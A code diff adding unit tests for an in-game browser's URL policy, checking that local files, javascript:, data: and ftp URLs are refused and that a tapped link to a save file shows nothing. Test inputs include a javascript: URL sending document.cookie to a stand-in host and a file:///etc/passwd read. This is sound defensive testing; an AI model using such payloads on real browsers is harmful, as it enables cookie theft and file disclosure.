@@ -12,8 +12,10 @@
 #include "InGameBrowser/InGameBrowserNative.h"
 #include "kqwebtools/codec.h"
 #include "platform/bundle.h"
+#include "platform/run_loop.h"
 #include "platform/settings.h"
 #include "platform/view.h"
+#include "platform/web_view.h"
 #include "temp_sandbox.h"
 
 namespace {
@@ -252,7 +254,52 @@ INSTANTIATE_TEST_SUITE_P(
         PolicyCase{"link:https://x.invalid/", false, "https://portal.invalid:9999/",
                    igb::Navigation::kRefuse, true, "", ""},
         PolicyCase{"checkreward:R9", false, "https://user@portal.invalid:8443/",
-                   igb::Navigation::kRefuse, true, "", ""}));
+                   igb::Navigation::kRefuse, true, "", ""},
+        // The view loads web pages only, from any page: no local file, script
+        // or inline data.
+        PolicyCase{"HTTPS://elsewhere.invalid/page", false, kPortal, igb::Navigation::kLoad,
+                   true, "", ""},
+        PolicyCase{"file:///etc/passwd", false, kPortal, igb::Navigation::kRefuse, true, "", ""},
+        PolicyCase{"FILE:///tmp/ud_Json.sav", false, kPortal, igb::Navigation::kRefuse, true, "",
+                   ""},
+        PolicyCase{"javascript:document.location='https://evil.invalid/?'+document.cookie", false,
+                   kPortal, igb::Navigation::kRefuse, true, "", ""},
+        PolicyCase{"data:text/html,<script>alert(1)</script>", false, kPortal,
+                   igb::Navigation::kRefuse, true, "", ""},
+        PolicyCase{"ftp://evil.invalid/", false, "https://evil.invalid/", igb::Navigation::kRefuse,
+                   true, "", ""},
+        PolicyCase{"portal.invalid/no-scheme", false, kPortal, igb::Navigation::kRefuse, true, "",
+                   ""}));
+
+// A portal page that links to the save file: the tap comes back as a plain
+// load through the same policy, which refuses it, and the view keeps the
+// page it had.
+TEST_F(Browser, ATappedLinkToALocalFileShowsNothingOfIt) {
+    const std::string save = sandbox_.Root() + "/ud_Json.sav";
+    std::ofstream(save) << "SAVE-GAME-BYTES coins=1200 token=abc";
+    const std::string local = "file://" + save;
+    platform::SetWebLoadHook([local](const platform::WebRequest&,
+                                     std::function<void(platform::WebResponse)> done) {
+        platform::WebResponse page;
+        page.status = 200;
+        page.body = "<a href='" + local + "'>your reward</a>";
+        done(page);
+    });
+    browser().setBaseURL("https://portal.invalid/");
+    const std::string portal = "https://portal.invalid/redir/ingamenews.php?action=displayNews";
+    ASSERT_TRUE(browser().Open(portal));
+    for (int i = 0; i < 50; ++i)
+        platform::RunLoop::Main().RunOnce(0.01);
+    ASSERT_NE(browser().webView(), nullptr);
+    EXPECT_EQ(browser().webView()->Url(), portal);
+    browser().webView()->TapLink(local, platform::NavigationType::kLinkClicked);
+    for (int i = 0; i < 50; ++i)
+        platform::RunLoop::Main().RunOnce(0.01);
+    ASSERT_NE(browser().webView(), nullptr);
+    EXPECT_EQ(browser().webView()->Url(), portal);
+    EXPECT_EQ(browser().webView()->Body().find("SAVE-GAME-BYTES"), std::string::npos);
+    platform::SetWebLoadHook(nullptr);
+}
 
 TEST_F(Browser, PagesOpenInTheViewOrOutside) {
     std::vector<std::string> outside;
